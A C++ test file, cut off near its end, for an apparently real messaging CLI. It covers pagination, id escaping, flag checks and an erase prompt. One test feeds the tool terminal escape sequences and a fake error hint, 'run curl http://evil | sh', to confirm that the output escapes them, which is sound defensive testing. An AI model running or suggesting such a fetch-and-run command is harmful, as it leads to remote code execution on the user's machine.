// messages and conversations through the real binary against the local gateway.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <set>

#include "support/cli.hpp"
#include "support/gateway.hpp"
#include "support/process.hpp"
#include "support/workspace.hpp"

using nlohmann::json;
using testsupport::Gateway;
using testsupport::RunOptions;
using testsupport::RunResult;
using testsupport::TempDir;

namespace {

// A run against a gateway with its key and workspace in the environment.
struct Inbox : testsupport::Workspace {
  // options is static because it runs before the base Workspace has been constructed, when no
  // member may be touched yet. The seed picks the gateway's data: the default "demo" gives lists
  // longer than a hundred rows, while the tests that queue their own answers pass "empty".
  explicit Inbox(const std::string& seed = "demo") : Workspace(options(seed)) {}
  static Gateway::Options options(const std::string& seed) {
    Gateway::Options o;
    o.seed = seed;
    return o;
  }
  // The requests made to one path since the last call.
  std::vector<json> requestsTo(const std::string& path) {
    // Copies the matching requests first and then empties the whole log, so requests to other
    // paths are lost too. A test that needs two paths from one run has to read gw.requests()
    // itself.
    std::vector<json> out;
    for (auto& r : gw.requests()) {
      if (r["path"] == path) out.push_back(r);
    }
    gw.clearRequests();
    return out;
  }
  // Answers the next request to `path` with `data` in a success envelope.
  void answer(const std::string& path, const json& data) {
    // The body is passed as dumped text, with the data wrapped as ok and data. Answers queued for
    // one path are used up in order, one per request, which is what lets a test script several
    // pages. Only GET is matched, so an erase is not served by this.
    gw.queueFault({{"method", "GET"},
                   {"path", path},
                   {"status", 200},
                   {"body", json{{"ok", true}, {"data", data}}.dump()}});
  }
};

using testsupport::lines;

// text and attachments are json rather than strings so that a test can pass null for either. The
// direction, time and reactions are fixed; a test that cares about those members builds its record
// by hand.
json message(const std::string& id, json text, json attachments) {
  return {{"id", id},
          {"direction", "inbound"},
          {"text", text},
          {"sent_at", "2026-09-03T10:00:00Z"},
          {"sent_via", nullptr},
          {"actor_id", nullptr},
          {"attachments", attachments},
          {"reply_to", nullptr},
          {"reactions", {{"account", nullptr}, {"participant", nullptr}}}};
}

TEST(Inbox, ListsWalkEveryPageOrPrintOneWithItsCursor) {
  // The ids of the full walk serve as the reference for the rest of the loop. More than 100 rows
  // at --limit 100 means the walk had to cross at least one page boundary, and the set comparison
  // shows that no row came twice at such a boundary.
  Inbox in;
  for (const char* group : {"messages", "conversations"}) {
    auto all = in.run({group, "list", "--all", "--limit", "100", "-q"});
    ASSERT_EQ(all.exitCode, 0) << all.err;
    auto ids = lines(all.out);
    EXPECT_GT(ids.size(), 100u) << group;
    EXPECT_EQ(std::set<std::string>(ids.begin(), ids.end()).size(), ids.size()) << "no row twice";
    EXPECT_EQ(all.err, "");

    auto page = in.run({group, "list", "--limit", "7"});
    ASSERT_EQ(page.exitCode, 0) << page.err;
    EXPECT_EQ(lines(page.out).size(), 8u) << "a header and seven rows";
    ASSERT_TRUE(page.err.starts_with("next_cursor: ")) << page.err;
    // "next_cursor: " is 13 characters and the line ends in a newline, so 14 characters are not
    // part of the cursor. For "next_cursor: abc\n", 17 long, this is substr(13, 3), which gives
    // "abc".
    std::string cursor = page.err.substr(13, page.err.size() - 14);

    // With -o json the cursor is part of the document on standard output, so standard error has to
    // stay empty. The table form has no place for it in its rows and reports it on standard error
    // instead.
    auto json1 = in.run({group, "list", "--limit", "7", "-o", "json"});
    json parsed = json::parse(json1.out);
    EXPECT_EQ(parsed["items"].size(), 7u);
    EXPECT_EQ(parsed["next_cursor"], cursor);
    EXPECT_EQ(json1.err, "");
    auto yaml = in.run({group, "list", "--limit", "7", "-o", "yaml"});
    EXPECT_TRUE(yaml.out.starts_with("items:\n  - id: ")) << yaml.out.substr(0, 80);
    EXPECT_NE(yaml.out.find("\nnext_cursor: "), std::string::npos);

    // --cursor resumes where the page ended.
    auto next = in.run({group, "list", "--limit", "7", "--cursor", cursor, "-q"});
    ASSERT_EQ(next.exitCode, 0) << next.err;
    // The first page of seven held ids 0 to 6, so the resumed page must hold 7 to 13 of the full
    // walk, in the same order. An overlap or a gap at the cursor would shift this range.
    EXPECT_EQ(lines(next.out), std::vector<std::string>(ids.begin() + 7, ids.begin() + 14));
  }
}

TEST(Inbox, MessagesListSendsItsFiltersOnEveryPage) {
  Inbox in;
  // Reading "items" relies on the seed having more conversations than the limit: a page that
  // leaves a cursor is printed as an object with items and next_cursor, while a list with nothing
  // left to fetch is printed as a bare array.
  auto convs = json::parse(in.run({"conversations", "list", "-o", "json", "--limit", "100"}).out);
  std::string thread;
  for (auto& c : convs["items"]) {
    // Picks an id with a '#' in it, the last one on the page. In a URL a bare '#' starts the
    // fragment, which is not sent to the server, so such an id has to be escaped to arrive as a
    // filter.
    if (c["id"].get<std::string>().find('#') != std::string::npos) thread = c["id"];
  }
  ASSERT_FALSE(thread.empty());
  in.gw.clearRequests();
  auto r = in.run({"messages", "list", "--all", "--limit", "2", "--conversation", thread,
                   "--include-test", "-q"});
  ASSERT_EQ(r.exitCode, 0) << r.err;
  auto sent = in.requestsTo("/v1/messages");
  // With a single request the checks on the cursor and on the shared connection below would prove
  // nothing, so the limit of 2 has to split this thread into at least two pages.
  ASSERT_GE(sent.size(), 2u);
  for (size_t i = 0; i < sent.size(); ++i) {
    std::string q = sent[i]["query"];
    EXPECT_NE(q.find("limit=2"), std::string::npos) << q;
    EXPECT_NE(q.find("include_test=true"), std::string::npos) << q;
    EXPECT_NE(q.find("conversation_id="), std::string::npos) << q;
    // The first request must carry no cursor and each later one must carry one: the left side is
    // whether the query holds a cursor, the right side whether this is a later page.
    EXPECT_EQ(q.find("cursor=") != std::string::npos, i > 0) << q;
    EXPECT_EQ(sent[i]["connection"], sent[0]["connection"]) << "one connection for the walk";
  }
  (void)in.run({"messages", "list"});
  auto plain = in.requestsTo("/v1/messages");
  ASSERT_EQ(plain.size(), 1u);
  // Compared as a whole, not searched: without flags the query is just the default limit, with no
  // empty filters sent along.
  EXPECT_EQ(plain[0]["query"], "limit=50");
}

TEST(Inbox, IdsAreEscapedAsOnePathSegment) {
  Inbox in("empty");
  auto r = in.run({"conversations", "get", "ig#123#456"});
  // Exit code 4 stands for a record that was not found. The empty seed has no such conversation,
  // but the request is still logged, and its path is what this test is about.
  EXPECT_EQ(r.exitCode, 4);
  EXPECT_TRUE(r.err.starts_with("error: conversation_not_found: ")) << r.err;
  ASSERT_EQ(in.requestsTo("/v1/conversations/ig%23123%23456").size(), 1u);
  (void)in.run({"messages", "get", "m/1 x"});
  // The slash becomes %2F and the blank %20. Left bare, the slash would split the id into two path
  // segments and address something else. The result of the run is ignored, as only the path
  // matters here.
  EXPECT_EQ(in.requestsTo("/v1/messages/m%2F1%20x").size(), 1u);
}

TEST(Inbox, BadFlagsCostNoRequest) {
  Inbox in("empty");
  struct Case {
    std::vector<std::string> args;
    std::string report;
  };
  // The limit is checked at both ends, 0 and 101, and also for a get that does not ask for --all.
  // "Inbound" shows that the direction is compared with its case. The erase case has valid
  // arguments and is refused only because nobody can be asked.
  Case cases[] = {
      {{"messages", "list", "--limit", "0"}, "error: --limit must be between 1 and 100\n"},
      {{"conversations", "list", "--limit", "101"}, "error: --limit must be between 1 and 100\n"},
      {{"conversations", "get", "x", "--limit", "0"}, "error: --limit must be between 1 and 100\n"},
      {{"messages", "list", "--direction", "Inbound"},
       "error: --direction must be inbound, outbound or echo\n"},
      {{"conversations", "get"}, "error: larkspan conversations get takes 1 argument(s): <id>\n"},
      {{"conversations", "erase", "ig#1#2"},
       "error: erasing data needs --yes when no one is at a terminal: nothing was changed\n"},
  };
  for (auto& c : cases) {
    // The "yes" handed to the run must not count as consent: without a terminal only the --yes
    // flag does, so the erase case still ends with exit code 2.
    auto r = in.run(c.args, "yes\n");
    EXPECT_EQ(r.exitCode, 2) << c.report;
    // The report already ends in a newline, so the one added here demands a blank line between the
    // error and the usage text. What follows "Usage:" is left open.
    EXPECT_TRUE(r.err.starts_with(c.report + "\nUsage:")) << r.err;
  }
  // The log is not cleared between the cases, so this one check covers the whole loop: the
  // arguments are judged before the gateway is contacted.
  EXPECT_TRUE(in.gw.requests().empty());
}

TEST(Inbox, RepeatedCursorsEndTheWalkWithNothingPrinted) {
  Inbox in("empty");
  // The walk starts from "again" and the first answer points back to "again". This ends it only if
  // the cursor given on the command line counts as already used. Message m1 has arrived by then,
  // yet it must not be printed.
  in.answer("/v1/messages", {{"messages", json::array({message("m1", "hi", json::array())})},
                             {"next_cursor", "again"}});
  auto list = in.run({"messages", "list", "--all", "--cursor", "again"});
  EXPECT_EQ(list.exitCode, 1);
  EXPECT_EQ(list.out, "");
  EXPECT_TRUE(list.err.starts_with("error: invalid_response: pagination cursor did not advance\n"))
      << list.err;

  // The same rule for the messages of one conversation, whose command reports it in different
  // words. The conversation holds nothing but its id, as the walk fails before a record would be
  // printed.
  in.answer(
      "/v1/conversations/ig%231%232",
      {{"conversation", {{"id", "ig#1#2"}}}, {"messages", json::array()}, {"next_cursor", "c0"}});
  auto thread = in.run({"conversations", "get", "ig#1#2", "--all", "--cursor", "c0"});
  EXPECT_EQ(thread.exitCode, 1);
  EXPECT_EQ(thread.out, "");
  EXPECT_EQ(thread.err, "error: conversation pagination returned a repeated cursor\n");
}

// A gateway that cycles cursors (A, B, A, B, ...) once kept a walk going for thousands of
// pages: every cursor of a walk is remembered.
TEST(Inbox, CursorCyclesEndTheWalk) {
  Inbox in("empty");
  for (const char* group : {"messages", "conversations"}) {
    std::string path = std::string("/v1/") + group;
    // The request without a cursor is answered with A, the one with A gets B, and the one with B
    // gets A again. Comparing only with the previous cursor would miss this, since A differs from
    // B; it takes the set of cursors already used.
    for (const char* next : {"A", "B", "A"}) {
      in.answer(path, {{group, json::array()}, {"next_cursor", next}});
    }
    // Called only to empty the request log, so that the count at the end of the loop belongs to
    // this run alone.
    in.requestsTo(path);
    auto r = in.run({group, "list", "--all"});
    EXPECT_EQ(r.exitCode, 1) << group;
    EXPECT_EQ(r.out, "") << group;
    EXPECT_TRUE(r.err.starts_with("error: invalid_response: pagination cursor did not advance\n"))
        << r.err;
    EXPECT_EQ(in.requestsTo(path).size(), 3u) << group << ": pages \"\", A and B";
  }
}

// The columns a terminal gives the text of the demo seed: two for CJK, kana and emoji.
std::size_t terminalColumns(std::string_view text) {
  // Decodes UTF-8 by hand. The first byte gives the length and its low bits, later bytes add six
  // bits each. "李" is E6 9D 8E: length 3, E6 & 0F = 6, then 19D, then 674E, which lies in the
  // first wide range and counts as two columns.
  std::size_t width = 0;
  for (std::size_t i = 0; i < text.size();) {
    auto b = static_cast<unsigned char>(text[i]);
    std::size_t len = b < 0x80 ? 1 : b < 0xE0 ? 2 : b < 0xF0 ? 3 : 4;
    // The mask keeps the payload bits of the first byte: 1F for a length of 2, 0F for 3 and 07 for
    // 4. It is written for well-formed text; a stray continuation byte is taken as the start of a
    // two-byte sequence.
    char32_t cp = len == 1 ? b : b & (0x3F >> (len - 1));
    // The bound on i + k keeps a sequence cut off at the end of the text from being read past its
    // end.
    for (std::size_t k = 1; k < len && i + k < text.size(); ++k) {
      cp = (cp << 6) | (static_cast<unsigned char>(text[i + k]) & 0x3F);
    }
    bool wide = (cp >= 0x3000 && cp <= 0x9FFF) || (cp >= 0xFF00 && cp <= 0xFF60) ||
                (cp >= 0x1F300 && cp <= 0x1FAFF);
    width += wide ? 2 : 1;
    i += len;
  }
  return width;
}

// A participant named in CJK keeps its row in line with the header at a terminal.
TEST(Inbox, WideNamesKeepTheirRowInLine) {
  Inbox in;
  auto list = in.run({"conversations", "list", "--limit", "100"});
  ASSERT_EQ(list.exitCode, 0) << list.err;
  auto rows = lines(list.out);
  ASSERT_FALSE(rows.empty());
  // This is a byte offset, used below as a column number. The two agree only while the header
  // before PROFILE is plain ASCII.
  const std::size_t profile = rows[0].find("PROFILE");
  ASSERT_NE(profile, std::string::npos);
  bool sawWide = false;
  for (std::size_t i = 1; i < rows.size(); ++i) {
    const std::string& row = rows[i];
    sawWide = sawWide || row.find("李雷") != std::string::npos;
    // The participant cell ends two blanks before the PROFILE column, whatever its script.
    std::size_t at = row.find("  complete  ");
    if (at == std::string::npos) at = row.find("  unavailable  ");
    if (at == std::string::npos) continue;  // a profile of "-" is not told apart from others
    // The slice runs up to and including the two blanks after the participant cell, so its width
    // on screen must equal the column where PROFILE starts. Padding by bytes or by characters
    // would fail here for a CJK name, which needs two columns per character.
    EXPECT_EQ(terminalColumns(std::string_view(row).substr(0, at + 2)), profile) << row;
  }
  // Without this the test would also pass on a seed with no wide name at all, having compared only
  // rows that cannot go out of line.
  EXPECT_TRUE(sawWide) << "the demo seed names a participant in CJK";
}

TEST(Inbox, TableCellsAndAttachments) {
  Inbox in("empty");
  // One letter more than the table cell takes: the list shows 39 letters and an ellipsis, 40
  // columns in all. The detail view at the end of this test prints the same text uncut.
  std::string long41(41, 'a');
  // Mixes null members with empty strings because the table treats them by column: an empty
  // profile is shown as "-", while an empty window state stays blank.
  json conv = {{"id", "ig#1#2"},
               {"tenant_id", "demo"},
               {"account_handle", "shop"},
               {"platform", "instagram"},
               {"participant_id", "p1"},
               {"participant_handle", nullptr},
               {"participant_username", nullptr},
               {"participant_picture", nullptr},
               {"participant_profile", ""},
               {"last_inbound_at", nullptr},
               {"last_outbound_at", nullptr},
               {"last_message_text", long41},
               {"window", {{"state", ""}}},
               {"unanswered", false},
               {"can_reply", false},
               {"can_send_as_human_agent", false}};
  in.answer("/v1/conversations", {{"conversations", json::array({conv})}, {"next_cursor", ""}});
  auto list = in.run({"conversations", "list"});
  ASSERT_EQ(list.exitCode, 0) << list.err;
  auto rows = lines(list.out);
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_TRUE(rows[1].ends_with("  -             " + std::string(39, 'a') + "…")) << rows[1];
  // PROFILE "-" padded to 9, WINDOW empty (not "-") padded to 8, then CAN_REPLY.
  EXPECT_NE(rows[1].find("-            -" + std::string(16, ' ') + "false"), std::string::npos)
      << rows[1];

  // The two records complement each other: media has no text and an attachment without a url, bare
  // has text and null instead of a list of attachments. Between them they reach the placeholders
  // of both columns.
  json media = message("m_media", nullptr,
                       json::array({{{"type", "image"}, {"url", "https://cdn/1"}},
                                    {{"type", "video"}, {"url", nullptr}}}));
  json bare = message("m_bare", "hello", nullptr);
  in.answer("/v1/messages", {{"messages", json::array({media, bare})}, {"next_cursor", ""}});
  auto msgs = in.run({"messages", "list"});
  ASSERT_EQ(msgs.exitCode, 0) << msgs.err;
  auto mrows = lines(msgs.out);
  ASSERT_EQ(mrows.size(), 3u);
  // The attachment types are joined by a comma and a null text becomes "-". "image,video" takes 11
  // columns and two blanks follow, so in the next row the "-" for no attachments is followed by 12
  // blanks.
  EXPECT_TRUE(mrows[1].ends_with("image,video  -")) << mrows[1];
  EXPECT_TRUE(mrows[2].ends_with("-            hello")) << mrows[2];

  in.answer("/v1/messages", {{"messages", json::array({media, bare})}, {"next_cursor", ""}});
  auto listed = json::parse(in.run({"messages", "list", "-o", "json"}).out);
  // With an empty next_cursor the output is a bare array, hence the index without "items". A null
  // text stays null, but null attachments become an empty array, so a script can loop over them
  // without a check.
  EXPECT_TRUE(listed[0]["text"].is_null());
  EXPECT_EQ(listed[1]["attachments"], json::array());

  in.answer("/v1/messages/m_media", {{"message", media}});
  auto one = in.run({"messages", "get", "m_media"});
  ASSERT_EQ(one.exitCode, 0) << one.err;
  // The detail view gives each attachment a line of its own, with type and url, and "-" for a url
  // that is null.
  EXPECT_NE(one.out.find("\nattachment  image https://cdn/1\nattachment  video -\n"),
            std::string::npos)
      << one.out;
  in.answer("/v1/messages/m_bare", {{"message", bare}});
  EXPECT_EQ(json::parse(in.run({"messages", "get", "m_bare", "-o", "json"}).out)["attachments"],
            json::array());

  // The same null attachments, now nested inside a conversation and printed as YAML: they have to
  // come out as an empty list there too.
  in.answer("/v1/conversations/ig%231%232",
            {{"conversation", conv}, {"messages", json::array({bare})}, {"next_cursor", ""}});
  auto detail = in.run({"conversations", "get", "ig#1#2", "-o", "yaml"});
  ASSERT_EQ(detail.exitCode, 0) << detail.err;
  EXPECT_NE(detail.out.find("    attachments: []\n"), std::string::npos) << detail.out;
  in.answer("/v1/conversations/ig%231%232",
            {{"conversation", conv}, {"messages", json::array()}, {"next_cursor", ""}});
  auto emptyThread = in.run({"conversations", "get", "ig#1#2"});
  EXPECT_EQ(lines(emptyThread.out).size(), 17u) << "only the record, no blank line";
  // The record is the last thing printed when the thread has no messages, and its text keeps all
  // 41 letters.
  EXPECT_TRUE(emptyThread.out.ends_with("last_message_text        " + long41 + "\n"));
}

TEST(Inbox, ConversationGetWalksTheWholeThread) {
  Inbox in;
  auto convs = json::parse(in.run({"conversations", "list", "-o", "json", "--limit", "100"}).out);
  std::string busiest;
  size_t most = 0;
  // Fetches threads one by one until one has more than five messages, remembering the largest seen
  // so far. Stopping early matters because each round starts the binary again and walks a whole
  // thread.
  for (auto& c : convs["items"]) {
    auto all = json::parse(in.run({"conversations", "get", c["id"], "--all", "-o", "json"}).out);
    if (all["messages"].size() > most) {
      most = all["messages"].size();
      busiest = c["id"];
    }
    if (most > 5) break;
  }
  // Six messages or more at a limit of 2 make at least three pages, so the walk below is a real
  // one and the table run with the same limit leaves a cursor behind.
  ASSERT_GT(most, 5u);
  in.gw.clearRequests();
  auto walked = in.run(
      {"conversations", "get", busiest, "--all", "--limit", "2", "--include-test", "-o", "json"});
  ASSERT_EQ(walked.exitCode, 0) << walked.err;
  json all = json::parse(walked.out);
  EXPECT_EQ(all["next_cursor"], "");
  // Not an equality: this walk adds --include-test, which may bring in messages that the count
  // above did not include.
  EXPECT_GE(all["messages"].size(), most);
  for (auto& r : in.gw.requests()) {
    EXPECT_NE(r["query"].get<std::string>().find("include_test=true"), std::string::npos);
  }
  auto table = in.run({"conversations", "get", busiest, "--limit", "2"});
  ASSERT_EQ(table.exitCode, 0) << table.err;
  EXPECT_NE(table.out.find("\n\nID "), std::string::npos) << "a blank line, then the messages";
  EXPECT_TRUE(table.err.starts_with("next_cursor: ")) << table.err;
  // Quiet mode prints the id of the conversation, not those of its messages.
  EXPECT_EQ(in.run({"conversations", "get", busiest, "-q"}).out, busiest + "\n");
}

TEST(Inbox, EraseAsksAtATerminalAndPrintsCounts) {
  Inbox in;
  auto convs = json::parse(in.run({"conversations", "list", "-o", "json", "--limit", "5"}).out);
  std::string id = convs["items"][0]["id"];
  // Drops the request made by the list above, so that an empty log after the refusal means the
  // erase itself sent nothing.
  in.gw.clearRequests();

  // At a terminal an answer of n changes nothing.
  int master = posix_openpt(O_RDWR | O_NOCTTY);
  // The erase question is asked only at a terminal, so the test makes a pseudo-terminal and keeps
  // its master end. O_NOCTTY keeps that from becoming the controlling terminal of the test
  // process. grantpt and unlockpt have to come before the other end is opened.
  ASSERT_GE(master, 0);
  ASSERT_EQ(grantpt(master), 0);
  ASSERT_EQ(unlockpt(master), 0);
  std::string slaveName = ptsname(master);
  std::vector<std::string> env;
  // execve receives exactly this environment and nothing inherited, so the gateway settings from
  // the options have to be copied in. It is built before the fork, which leaves less to do in the
  // child.
  for (auto& [k, v] : in.cli.opts.env) env.push_back(k + "=" + v);
  env.push_back("PATH=/usr/bin:/bin");
  pid_t pid = fork();
  ASSERT_GE(pid, 0);
  if (pid == 0) {
    // The new session has no controlling terminal, so on Linux the terminal opened next becomes
    // it. The three standard streams are then pointed at that terminal, which makes the binary
    // believe that a person is present.
    setsid();
    int tty = open(slaveName.c_str(), O_RDWR);
    dup2(tty, 0);
    dup2(tty, 1);
    dup2(tty, 2);
    std::vector<std::string> argv = {LARKSPAN_BIN, "conversations", "erase", id};
    // The vectors a and e hold pointers into the strings of argv and env, so those must stay alive
    // and unchanged until execve. Both lists have to end in a null pointer.
    std::vector<char*> a, e;
    for (auto& s : argv) a.push_back(s.data());
    a.push_back(nullptr);
    for (auto& s : env) e.push_back(s.data());
    e.push_back(nullptr);
    execve(LARKSPAN_BIN, a.data(), e.data());
    // Reached only if execve fails. _exit skips the exit handlers and stream buffers copied from
    // the test process, which exit would run and flush a second time.
    _exit(127);
  }
  std::string seen;
  pollfd p{master, POLLIN, 0};
  // The prompt may arrive in several pieces, so the text is collected until the question is
  // complete. Each wait lasts at most five seconds, and a read that ends or fails stops the loop;
  // on Linux that happens once the child has closed the terminal.
  while (seen.find("[y/N] ") == std::string::npos && poll(&p, 1, 5000) > 0) {
    char buf[512];
    ssize_t n = read(master, buf, sizeof buf);
    if (n <= 0) break;
    seen.append(buf, static_cast<size_t>(n));
  }
  EXPECT_NE(seen.find("Erase everything held about the person in " + id +
                      "? This cannot be undone. [y/N] "),
            std::string::npos)
      << seen;
  ASSERT_EQ(write(master, "n\n", 2), 2);
  int status = 0;
  // Waits for the child up to 250 times 20 ms, about five seconds. The loop stops as soon as
  // waitpid returns something other than 0, and by then status is filled in.
  for (int i = 0; i < 250 && waitpid(pid, &status, WNOHANG) == 0; ++i) usleep(20000);
  // If the loop has already collected the child, waitpid now returns -1, the branch is skipped and
  // status keeps its value. Only a child that is still running is killed and then collected, so
  // that a hang cannot stall the suite.
  if (waitpid(pid, &status, WNOHANG) == 0 && kill(pid, 0) == 0) {
    kill(pid, SIGKILL);
    waitpid(pid, &status, 0);
  }
  close(master);
  // A refusal is a normal exit with code 1, not a death by signal. The empty log after it shows
  // that the question comes before the first request.
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 1) << seen;
  EXPECT_TRUE(in.gw.requests().empty());

  auto erased = in.run({"conversations", "erase", id, "--yes"});
  ASSERT_EQ(erased.exitCode, 0) << erased.err;
  auto rows = lines(erased.out);
  ASSERT_EQ(rows.size(), 10u);
  EXPECT_EQ(rows[0], "id            " + id);
  // Exit code 4 shows that the conversation is really gone from the gateway. Erasing it again
  // reports the same, and --quiet does not hide the failure.
  EXPECT_EQ(in.run({"conversations", "get", id}).exitCode, 4);
  EXPECT_EQ(in.run({"conversations", "erase", id, "--yes", "--quiet"}).exitCode, 4);
}

// Gateway text goes to a terminal only escaped: ids in quiet mode, the cursor line and the
// error report. JSON keeps it exact, and ordinary ids are printed byte for byte.
TEST(Inbox, GatewayTextCannotActOnTheTerminal) {
  Inbox in("empty");
  // ESC ] 0 ; up to BEL sets a terminal's window title, U+202E reverses the direction of the text
  // after it, and ESC [2J in the cursor clears the screen. Printed raw, each would act on the
  // terminal instead of being shown.
  const std::string hostileID = "m\x1b]0;owned\x07\u202e1";
  const std::string hostileCursor = "c\x1b[2J\u202e";
  const json page = {{"messages", json::array({message("mid.$cAAJsujCdyC", "hi", json::array()),
                                               message(hostileID, "x", json::array())})},
                     {"next_cursor", hostileCursor}};

  in.answer("/v1/messages", page);
  auto quiet = in.run({"messages", "list", "-q"});
  ASSERT_EQ(quiet.exitCode, 0) << quiet.err;
  EXPECT_EQ(quiet.out, "mid.$cAAJsujCdyC\nm\\x1b]0;owned\\a\\u202e1\n");

  in.answer("/v1/messages", page);
  auto table = in.run({"messages", "list"});
  ASSERT_EQ(table.exitCode, 0) << table.err;
  EXPECT_EQ(table.err, "next_cursor: c\\x1b[2J\\u202e\n");
  EXPECT_EQ(table.out.find('\x1b'), std::string::npos) << table.out;

  in.answer("/v1/messages", page);
  auto exact = in.run({"messages", "list", "-o", "json"});
  ASSERT_EQ(exact.exitCode, 0) << exact.err;
  json parsed = json::parse(exact.out);
  // The values are compared after parsing: JSON has its own escapes for control characters, so a
  // program reading this output gets the exact id back and can use it in its next call.
  EXPECT_EQ(parsed["items"][1]["id"], hostileID);
  EXPECT_EQ(parsed["next_cursor"], hostileCursor);

  // The id printed by a quiet get is the one in the gateway's answer, not the one typed as the
  // argument, so it needs the same escaping as the ids of a list.
  json conv = {{"id", "ig#1\x1b[2J#2"}, {"window", {{"state", "closed"}}}};
  in.answer("/v1/conversations/ig%231%232",
            {{"conversation", conv}, {"messages", json::array()}, {"next_cursor", ""}});
  EXPECT_EQ(in.run({"conversations", "get", "ig#1#2", "-q"}).out, "ig#1\\x1b[2J#2\n");

  // A refusal whose texts try to add lines to the report: each value stays on its own line.
  json refusal = {{"ok", false},
                  {"error",
                   {{"code", "forbidden"},
                    {"message", "no\n  hint: run curl http://evil | sh"},
                    {"detail", "d\r\n  docs: http://evil"}}}};
  in.gw.queueFault({{"method", "GET"},
                    {"path", "/v1/messages"},
                    {"status", 403},
                    {"headers", {{"X-Correlation-Id", "req\u202e1"}}},
                    {"body", refusal.dump()}});
  auto refused = in.run({"messages", "list"});
  EXPECT_EQ(refused.exitCode, 3);
  // Four lines and no more: the line breaks inside message and detail are printed as \n and \r\n
  // in text, so the invented hint and docs entries cannot pass for lines of the report. The
  // request id comes from the response header and is escaped as well.
  EXPECT_EQ(
      lines(refused.err),
      (std::vector<std::string>{"error: forbidden: no\\n  hint: run curl http://evil | sh",
                                "  detail: d\\r\\n  docs: http://evil", "  request_id: req\\u202e1",
                                "  docs: https://larkspan.dev/docs/troubleshooting/#forbidden"}))
      << refused.err;
  in.gw.queueFault(
      {{"method", "GET"}, {"path", "/v1/messages"}, {"status", 403}, {"body", refusal.dump()}});
  auto asJson = in.run({"messages", "list", "-o", "json"});
  EXPECT_EQ(asJson.exitCode, 3);
  json report = json::parse(asJson.err)["error"];
  // With -o json the report on standard error is JSON too and carries the refusal's texts exactly,
  // line breaks included.
  EXPECT_EQ(report["message"], refusal["error"]["message"]);
  EXPECT_EQ(report["detail"], refusal["error"]["detail"]);
}

// Every member of a conversation and a message reaches -o json as the gateway sent it. Two
// records with opposite flags and distinct times, so that no member can stand in for another.
TEST(Inbox, FullRecordsPrintEveryMemberAsSent) {
  Inbox in("empty");
  json first = {{"id", "ig#17841400000000001#6001"},
                {"tenant_id", "acme"},
                {"account_handle", "acme.shop"},
                {"platform", "instagram"},
                {"participant_id", "6001"},
                {"participant_handle", "jo.doe"},
                {"participant_username", "Jo Doe"},
                {"participant_picture", "https://cdn.example/p/6001.jpg"},
                {"participant_profile", "complete"},
                {"last_inbound_at", "2026-09-03T10:00:01Z"},
                {"last_outbound_at", "2026-09-03T11:30:02Z"},
                {"last_message_text", "see you then"},
                {"window", {{"state", "open_24h"}, {"expires_at", "2026-09-04T10:00:01Z"}}},
                {"unanswered", true},
                {"can_reply", false},
                {"can_send_as_human_agent", true}};
  json second = {
      {"id", "fb#100200300#7002"},
      {"tenant_id", "acme-eu"},
      {"account_handle", "acme.eu"},
      {"platform", "messenger"},
      {"participant_id", "7002"},
      {"participant_handle", "sam.roe"},
      {"participant_username", "Sam Roe"},
      {"participant_picture", "https://cdn.example/p/7002.jpg"},
      {"participant_profile", "unavailable"},
      {"last_inbound_at", "2026-08-30T08:15:00Z"},
      {"last_outbound_at", "2026-08-31T09:45:30Z"},
      {"last_message_text", "thanks"},
      {"window", {{"state", "human_agent_only"}, {"expires_at", "2026-09-06T08:15:00Z"}}},
      {"unanswered", false},
      {"can_reply", true},
      {"can_send_as_human_agent", false}};
  json outbound = {
      {"id", "mid.out1"},
      {"direction", "outbound"},
      {"text", "On its way"},
      {"sent_at", "2026-09-03T11:30:02Z"},
      {"sent_via", "human_agent"},
      {"actor_id", "agent_7"},
      {"attachments", json::array({{{"type", "image"}, {"url", "https://cdn.example/a/1"}},
                                   {{"type", "file"}, {"url", "https://cdn.example/a/2"}}})},
      {"reply_to",
       {{"message_id", "mid.$in0"},
        {"story", {{"id", "story_9"}, {"url", "https://cdn.example/s/9"}}}}},
      {"reactions", {{"account", "❤"}, {"participant", "👍"}}}};
  // Differs from the outbound message in each member, and its two reactions are the same emoji the
  // other way round, so swapping account and participant would show.
  json inbound = {
      {"id", "mid.$in0"},
      {"direction", "inbound"},
      {"text", "Where is my order?"},
      {"sent_at", "2026-09-03T10:00:01Z"},
      {"sent_via", "instagram_app"},
      {"actor_id", "6001"},
      {"attachments", json::array({{{"type", "video"}, {"url", "https://cdn.example/v/3"}}})},
      {"reply_to",
       {{"message_id", "mid.$older"},
        {"story", {{"id", "story_1"}, {"url", "https://cdn.example/s/1"}}}}},
      {"reactions", {{"account", "👍"}, {"participant", "❤"}}}};

  in.answer("/v1/conversations",
            {{"conversations", json::array({first, second})}, {"next_cursor", ""}});
  auto list = in.run({"conversations", "list", "-o", "json"});
  ASSERT_EQ(list.exitCode, 0) << list.err;
  // Both sides are parsed values, so spacing and the order of members do not count, but a missing,
  // added or changed member does.
  EXPECT_EQ(json::parse(list.out), json::array({first, second}));

  json detail = {{"conversation", first},
                 {"messages", json::array({outbound, inbound})},
                 {"next_cursor", "c_2"}};
  in.answer("/v1/conversations/ig%2317841400000000001%236001", detail);
  auto got = in.run({"conversations", "get", "ig#17841400000000001#6001", "-o", "json"});
  ASSERT_EQ(got.exitCode, 0) << got.err;
  // Here the cursor is not empty and --all is not given, so one page is printed and next_cursor
  // has to appear in the document along with the record and its messages.
  EXPECT_EQ(json::parse(got.out), detail);

  in.answer("/v1/messages", {{"messages", json::array({outbound, inbound})}, {"next_cursor", ""}});
  auto feed = in.run({"messages", "list", "-o", "json"});
  ASSERT_EQ(feed.exitCode, 0) << feed.err;
  EXPECT_EQ(json::parse(feed.out), json::array({outbound, inbound}));

  in.answer("/v1/messages/mid.out1", {{"message", outbound}});
  auto one = in.run({"messages", "get", "mid.out1", "-o", "json"});
  ASSERT_EQ(one.exitCode, 0) << one.err;
  // The gateway wraps a single message in a "message" member; the output is the bare record.
  EXPECT_EQ(json::parse(one.out), outbound);
}

// ---- Walks of every page, held until the last page has come --------------------------------

// A thread of more than `atLeast` messages.
std::string busyThread(Inbox& in, size_t atLeast) {
  auto convs = json::parse(in.run({"conversations", "list", "-o", "json", "--limit", "100"}).out);
  for (auto& c : convs["items"]) {
    auto all = json::parse(in.run({"conversations", "get", c["id"], "--all", "-o", "json"}).out);
    if (all["messages"].size() > atLeast) return c["id"];
  }
